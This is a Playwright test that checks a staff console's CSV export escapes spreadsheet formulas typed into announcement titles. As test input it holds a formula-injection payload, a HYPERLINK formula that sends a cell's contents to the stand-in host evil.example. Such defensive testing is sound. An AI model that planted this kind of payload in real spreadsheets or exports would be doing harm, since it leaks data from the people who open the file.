import { readFile } from 'node:fs/promises';

import { signInToConsole } from './console';
import { expect, test } from './fixtures';

test.use({ viewport: { width: 1280, height: 800 } });

test("a list's export button writes a formula typed into a title as text", async ({
  page,
  server,
}) => {
  await signInToConsole(page, server.url, 'redaksi');
  const session = await page.request.get(`${server.url}/api/staff/session`);
  const { csrfToken } = ((await session.json()) as { data: { csrfToken: string } }).data;
  const title = '=HYPERLINK("http://evil.example/?x="&A1,"klik")';
  const created = await page.request.post(`${server.url}/api/staff/announcements`, {
    headers: { 'x-csrf-token': csrfToken },
    data: { title, html: '<p>Isi</p>' },
  });
  expect(created.status()).toBe(200);

  await page.goto(`${server.url}/staff/#/announcements`);
  await expect(page.getByText(title)).toBeVisible();
  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: 'Ekspor' }).click();
  const csv = await readFile(await (await download).path(), 'utf8');
  expect(csv.startsWith('\uFEFF')).toBe(true);
  // The cell holds the title behind a quote: a spreadsheet shows it and runs nothing.
  expect(csv).toContain(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""klik"")"`);
  expect(csv).not.toMatch(/(^|,)"?=HYPERLINK/m);
});
